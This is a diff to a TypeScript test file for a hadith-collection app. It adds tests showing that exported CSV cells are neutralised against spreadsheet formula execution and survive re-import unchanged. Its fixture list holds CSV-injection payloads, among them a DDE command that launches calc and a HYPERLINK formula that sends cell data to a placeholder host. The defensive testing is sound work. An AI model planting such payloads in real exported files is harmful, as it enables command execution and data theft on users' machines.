@@ -1,14 +1,20 @@
 // Imports a careless or hostile operator's file could bring: dates the app cannot read, and the rest
 // of what a store must never hold.
-import { afterEach, describe, expect, it } from 'vitest';
+import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterAll, afterEach, describe, expect, it } from 'vitest';
 import { DateTime } from '../../src/core/date-time';
 import { Hadith } from '../../src/models/hadith';
 import { InvalidRecord } from '../record-checks';
 import type { HadithJson } from '../records';
 import type { ServiceStore } from '../service-store';
 import { hadith, openStoreOf, storeCases } from '../test-helpers';
-import { csvHeader, csvLine } from './hadith-format';
-import { importCollection } from './import';
+import { csvHeader, csvLine, parseCsv } from './hadith-format';
+import { exportCollection, importCollection } from './import';
+
+const tmp = mkdtempSync(join(tmpdir(), 'kalvoro-hostile-import-'));
+afterAll(() => rmSync(tmp, { recursive: true, force: true }));
 
 const opened: ServiceStore[] = [];
 async function store(kind = storeCases()[0]): Promise<ServiceStore> {
@@ -115,5 +121,57 @@ describe('dates the app cannot read', () => {
     await expect(write).rejects.toThrow(/hadith baik: created_at/);
     const kept = await stored(data);
     expect(kept).toEqual([good]);
+  });
+});
+
+describe('formulas in an exported CSV file', () => {
+  const FORMULAS = [
+    "=cmd|' /C calc'!A0",
+    '=HYPERLINK("http://contoh.test/?d="&A1,"Klik")',
+    '+1+1',
+    '-2',
+    '@SUM(1+1)',
+    '\t=1+1',
+    '\r=1+1',
+    "'=1+1",
+    "''-1",
+  ];
+  const records = FORMULAS.map((f, i) =>
+    hadith({
+      id: `f${i}`,
+      slug: `formula-${i}`,
+      title: f,
+      malay_text: f,
+      chapters: [f, 'Biasa'],
+      classification: { name: f, definition: null, color_code: null },
+      created_by: f,
+    }),
+  );
+
+  it('are written as text a spreadsheet will not run, and come back byte for byte', async () => {
+    const first = await store();
+    await first.upsertHadith(records);
+    const file = join(tmp, 'formulas.csv');
+    await exportCollection(first, file, 'csv');
+    const exported = readFileSync(file, 'utf8');
+    for (const row of parseCsv(exported).slice(1))
+      for (const cell of row.cells) expect(cell.value).not.toMatch(/^[=+\-@\t\r]/);
+
+    const second = await store();
+    const result = await importCollection(second, exported, { format: 'csv' });
+    expect(result.errors).toEqual([]);
+    expect(await stored(second)).toEqual(records);
+    const again = join(tmp, 'formulas-again.csv');
+    await exportCollection(second, again, 'csv');
+    expect(readFileSync(again, 'utf8')).toBe(exported);
+  });
+
+  it('keep an ordinary leading apostrophe or minus inside a text as it is', async () => {
+    const plain = hadith({ id: 'p', title: "'Petikan' dan 5-6", malay_text: 'a-b' });
+    const line = csvLine(plain);
+    expect(line).toContain(",'Petikan' dan 5-6,");
+    const data = await store();
+    expect((await importCollection(data, csvHeader() + line, { format: 'csv' })).errors).toEqual([]);
+    expect(await stored(data)).toEqual([plain]);
   });
 });
